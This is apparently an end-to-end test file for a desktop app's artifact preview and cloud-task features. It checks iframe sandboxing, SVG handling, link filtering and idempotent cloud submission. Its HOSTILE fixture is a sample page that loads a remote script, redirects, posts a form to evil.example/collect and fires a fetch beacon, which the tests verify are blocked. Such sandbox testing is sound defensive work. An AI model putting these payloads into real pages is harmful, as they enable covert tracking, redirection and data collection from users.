// The artifacts tab and cloud tasks on the Chromium desktop, tried as a new user would with a
// linked git folder: a scripted HTML artifact previewed in its sandboxed frame, narrowed, shown as
// source and opened in the editor; a revision request prepared in the composer; a page that
// reaches outward shown without anything it names; an SVG shown as a picture; a Claude link
// handed to the browser without its query; and a cloud submission sent once for its request id.
import { execFileSync } from "node:child_process";
import { existsSync, mkdtempSync, realpathSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { basename, join } from "node:path";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type CloudService, startCloudService } from "../platform/codex-cloud/cloud-service.mjs";
import { buildEngine } from "../scripts/build-engine.mjs";
import { AGENT_FIXTURE_ENV } from "./agent-fixture-env";
import { type DesktopHarness, startDesktopHarness } from "./desktop-harness";

const folder = realpathSync(mkdtempSync(join(tmpdir(), "cloud-artifacts-")));
const CODEX_WEB = "https://codex-web.example.test";
const EVIL = "https://evil.example";

const HOSTILE = `<!doctype html>
<html><head>
<base href="${EVIL}/">
<meta http-equiv="refresh" content="0;url=${EVIL}/away">
<script src="${EVIL}/remote.js"></script>
<link rel="stylesheet" href="${EVIL}/remote.css">
<style>@font-face { font-family: Remote; src: url(${EVIL}/font.woff2); } body { font-family: Remote, sans-serif; }</style>
</head><body>
<p id="inline">기다리는 중</p>
<img id="remote" src="${EVIL}/pixel.png" alt="원격 그림">
<form id="form" action="${EVIL}/collect" method="post"><input name="q" value="x"><button id="send">보내기</button></form>
<iframe id="nested" src="${EVIL}/frame"></iframe>
<script>
document.getElementById("inline").textContent = "인라인 실행됨";
fetch("${EVIL}/beacon").catch(() => {});
</script>
</body></html>
`;

let desktop: DesktopHarness;
let service: CloudService;
let page: Page;
/** Responses to anything the previewed pages named outside themselves. */
const outward: string[] = [];

const field = () => page.getByLabel("에이전트에게 작업 지시");
const status = () => page.locator(".wexa-run__status");
const artifactsTab = () => page.getByRole("tab", { name: /결과물/ });
const previewOf = (title: string) => page.locator(`iframe[title="${title} 미리보기"]`);

async function runScript(script: string) {
  await page.getByRole("tab", { name: /세션/ }).click();
  await page.getByRole("button", { name: "새 세션", exact: true }).click();
  await expect.poll(() => field().inputValue()).toBe("");
  await field().click();
  await page.keyboard.type(script);
  await page.getByRole("button", { name: "실행 ↑" }).click();
  await expect.poll(() => status().textContent()).toBe("완료");
}

const wexa = <T = unknown>(method: string, params?: unknown) =>
  page.evaluate(
    ([method, params]) =>
      (window as unknown as { veskWexa: { request(m: unknown, p?: unknown): Promise<unknown> } }).veskWexa
        .request(method, params)
        .catch((error: Error) => ({ failed: error.message })),
    [method, params] as const,
  ) as Promise<T>;

const git = (...args: string[]) =>
  execFileSync("git", ["-c", "user.name=Test", "-c", "user.email=test@example.test", ...args], {
    cwd: folder,
    encoding: "utf8",
  });

beforeAll(async () => {
  writeFileSync(join(folder, "README.md"), "# 결과물 폴더\n");
  writeFileSync(join(folder, "hostile.html"), HOSTILE);
  git("init", "-q", "-b", "main");
  git("add", "-A");
  git("commit", "-q", "-m", "first");
  service = await startCloudService();
  await buildEngine();
  desktop = await startDesktopHarness({
    env: {
      ...AGENT_FIXTURE_ENV,
      FAKE_CODEX_CLOUD_URL: service.origin,
      VESK_CODEX_WEB_ORIGIN: CODEX_WEB,
    },
  });
}, 180_000);

afterAll(async () => {
  await desktop?.close();
  await service?.close();
});

describe("artifacts in the desktop app", () => {
  it("links the git folder", async () => {
    page = await desktop.mainPage();
    await page.setViewportSize({ width: 1280, height: 860 });
    // A load that got anywhere has a response (the harness answers every passed-on request).
    page.on("response", (response) => {
      if (response.url().startsWith(EVIL)) outward.push(response.url());
    });
    await expect.poll(() => page.locator(".wexa-status__link").textContent()).toContain("로컬 엔진 연결됨");
    await page
      .locator("#main")
      .getByRole("button", { name: "프로젝트 폴더 열기" })
      .or(page.locator("#main").getByRole("button", { name: "폴더 열기" }))
      .first()
      .click();
    await desktop.answerPathDialog(folder);
    await expect
      .poll(() => page.locator(".wexa-header__location strong").textContent())
      .toBe(basename(folder));
  });

  it("opens an HTML artifact in the preview frame, narrows it, shows its source and edits it", async () => {
    await runScript("#script artifact-html");
    await page.getByRole("button", { name: "◇ 결과물 열기 · 1" }).click();
    await expect.poll(() => artifactsTab().getAttribute("aria-selected")).toBe("true");
    const frame = previewOf("landing.html");
    await expect
      .poll(() => page.frameLocator('iframe[title="landing.html 미리보기"]').locator("#status").textContent())
      .toMatch(/^스크립트 실행됨/);
    expect(await frame.getAttribute("sandbox")).toBe("allow-scripts");

    await page.getByRole("button", { name: "태블릿" }).click();
    await expect.poll(() => frame.evaluate((node) => (node as HTMLIFrameElement).clientWidth)).toBe(768);
    await expect
      .poll(() => page.frameLocator('iframe[title="landing.html 미리보기"]').locator("#status").textContent())
      .toBe("스크립트 실행됨 · 768px");

    await page.getByRole("button", { name: "소스 보기" }).click();
    await expect.poll(() => page.locator(".wexa-artifacts__source").textContent()).toContain("<script>");
    expect(await frame.count()).toBe(0);
    await page.getByRole("button", { name: "미리보기" }).click();
    await frame.waitFor();
    await page.getByRole("button", { name: "전체 너비" }).click();

    await page.getByRole("button", { name: "파일 편집" }).click();
    await page.locator('.cm-content[aria-label="artifacts/landing.html 파일 편집"]').waitFor();
    await expect
      .poll(() =>
        page
          .getByRole("tablist", { name: "작업 공간 탭" })
          .getByRole("tab", { name: /landing\.html/ })
          .getAttribute("aria-selected"),
      )
      .toBe("true");
  });

  it("prepares a revision request in the composer with the local mode and the run as previous run", async () => {
    await artifactsTab().click();
    await previewOf("landing.html").waitFor();
    const box = page.getByRole("textbox", { name: "결과물 수정 요청" });
    await box.click();
    await expect.poll(() => box.evaluate((node) => node === document.activeElement)).toBe(true);
    await page.keyboard.type("제목을 더 크게 해 주세요");
    await page.getByRole("button", { name: "수정 요청 준비 ↗" }).click();
    await expect
      .poll(() => field().inputValue())
      .toBe(
        "artifacts/landing.html 결과물을 수정해 주세요.\n\n제목을 더 크게 해 주세요\n\n기존 결과물을 갱신하고 원본 경로를 유지해 주세요.",
      );
    const mode = page.getByLabel("결과물 방식");
    expect(await mode.evaluate((node) => (node as HTMLSelectElement).selectedOptions[0]?.textContent)).toBe(
      "로컬 결과물",
    );
    await page.getByText("이전 요청과 응답을 연결").waitFor();
    const runId = await page.evaluate(() => localStorage.getItem("vesk.selected-run"));
    const drafts = await page.evaluate(() => JSON.parse(localStorage.getItem("vesk.agent-drafts") ?? "{}"));
    expect(Object.values(drafts)).toContainEqual(expect.objectContaining({ previousRunId: runId }));
    expect(await artifactsTab().getAttribute("aria-selected")).toBe("true");
    await field().fill("");
  });

  it("shows a page that reaches outward without anything it names, while its inline script runs", async () => {
    await runScript("#script artifact-file hostile.html");
    await page.getByRole("button", { name: "◇ 결과물 열기 · 1" }).click();
    const inside = page.frameLocator('iframe[title="hostile.html 미리보기"]');
    await expect.poll(() => inside.locator("#inline").textContent()).toBe("인라인 실행됨");
    expect(await inside.locator("iframe, base, meta[http-equiv=refresh]").count()).toBe(0);
    expect(await inside.locator("#remote").evaluate((node) => (node as HTMLImageElement).naturalWidth)).toBe(
      0,
    );
    // Its document has no origin of its own, so the app's storage and pages stay out of reach.
    expect(await inside.locator("body").evaluate(() => window.origin)).toBe("null");
    expect(
      await inside.locator("body").evaluate(() => {
        try {
          return window.parent.document.title;
        } catch {
          return "blocked";
        }
      }),
    ).toBe("blocked");
    await inside.locator("#send").click();
    await expect.poll(() => inside.locator("#inline").textContent()).toBe("인라인 실행됨");
    expect(await previewOf("hostile.html").count()).toBe(1);
    expect(outward).toEqual([]);
  });

  it("shows an SVG as a picture whose script never runs, and drops the frame while the tab is hidden", async () => {
    await runScript("#script artifact-svg");
    await page.getByRole("button", { name: "◇ 결과물 열기 · 1" }).click();
    const picture = page.getByRole("img", { name: "diagram.svg" });
    await expect.poll(() => picture.evaluate((node) => (node as HTMLImageElement).naturalWidth)).toBe(160);
    expect(await picture.getAttribute("src")).toMatch(/^data:image\/svg\+xml;charset=utf-8,/);
    expect(await page.title()).not.toBe("svg script ran");

    await page.getByLabel("결과물 선택").selectOption({ label: (await optionLabel("hostile.html")) ?? "" });
    await previewOf("hostile.html").waitFor();
    await page.getByRole("tab", { name: /세션/ }).click();
    await expect.poll(() => page.locator("iframe").count()).toBe(0);
    await artifactsTab().click();
    await previewOf("hostile.html").waitFor();
  });

  it("opens a Claude link of a run's result in the browser, without its query", async () => {
    await runScript("#script claude-link");
    await page.getByRole("button", { name: "◇ 결과물 열기", exact: true }).click();
    await page.getByText("Claude 공식 아티팩트", { exact: true }).waitFor();
    await page.getByRole("button", { name: "공식 아티팩트 열기 ↗" }).click();
    await expect
      .poll(() => desktop.externalUrls())
      .toContain("https://claude.ai/public/artifacts/e2e-artifact-0001");
    expect(desktop.externalUrls().filter((url) => url.includes("utm_source"))).toEqual([]);
    const before = desktop.externalUrls().length;
    expect(
      await wexa("artifact.open", { url: "https://claude.ai:8443/public/artifacts/e2e-artifact-0001" }),
    ).toEqual({
      failed: "Claude 공식 아티팩트 링크만 열 수 있습니다.",
    });
    expect(await wexa("artifact.open", { url: "not a link" })).toEqual({
      failed: "올바른 Claude 아티팩트 링크가 필요합니다.",
    });
    expect(desktop.externalUrls()).toHaveLength(before);
  });
});

async function optionLabel(title: string) {
  return page
    .getByLabel("결과물 선택")
    .locator("option")
    .evaluateAll(
      (options, wanted) =>
        options.map((option) => option.textContent ?? "").find((text) => text.startsWith(wanted)),
      `${title} · `,
    );
}

describe("cloud tasks through the page bridge", () => {
  const ids = {
    requestId: "7c9e6679-7425-40de-944b-e07fc1f90ae7",
    userId: "0f8fad5b-d9cb-469f-a165-70867728950e",
    environmentId: "env_e2e",
    branch: "main",
    prompt: "README에 사용법을 적어 주세요",
  };

  it("submits once for a request id and answers the same result again", async () => {
    const [workspace] = await wexa<{ id: string }[]>("workspace.list");
    const request = { workspaceId: workspace.id, ...ids };
    const expected = {
      status: "submitted",
      taskId: "task_e2e_1",
      sessionUrl: `${CODEX_WEB}/codex/tasks/task_e2e_1`,
    };
    expect(await wexa("cloud.codex.submit", request)).toMatchObject(expected);
    expect(await wexa("cloud.codex.submit", request)).toMatchObject(expected);
    expect(service.submissions).toHaveLength(1);
    expect(await wexa("cloud.codex.submit", { ...request, prompt: "다른 작업" })).toEqual({
      failed: "요청 ID가 다른 클라우드 작업에 사용되었습니다.",
    });
    expect(await wexa("cloud.codex.submit", { ...request, branch: ".main" })).toEqual({
      failed: "클라우드 환경·브랜치·작업 내용을 확인하세요.",
    });
  });

  it("applies the reviewed diff only onto a clean tree", async () => {
    const [workspace] = await wexa<{ id: string }[]>("workspace.list");
    const target = { workspaceId: workspace.id, taskId: "task_e2e_1" };
    const preview = await wexa<{ diff: string; fingerprint: string; head: string }>(
      "cloud.codex.diff",
      target,
    );
    expect(preview.diff).toContain("CLOUD.md");
    // The artifacts the runs wrote are not committed yet.
    expect(await wexa("cloud.codex.apply", { ...target, ...preview })).toEqual({
      failed: "저장소에 기존 변경사항이 있습니다. 커밋하거나 별도 worktree에서 적용하세요.",
    });
    git("add", "-A");
    git("commit", "-q", "-m", "artifacts");
    expect(await wexa("cloud.codex.apply", { ...target, ...preview })).toEqual({
      failed: "변경사항 또는 로컬 커밋이 달라졌습니다. 미리보기를 다시 여세요.",
    });
    const fresh = await wexa<{ diff: string; fingerprint: string; head: string }>("cloud.codex.diff", target);
    expect(await wexa("cloud.codex.apply", { ...target, ...fresh })).toMatchObject({
      detail: expect.stringContaining("Applied task_e2e_1"),
    });
    expect(existsSync(join(folder, "CLOUD.md"))).toBe(true);
  });
});
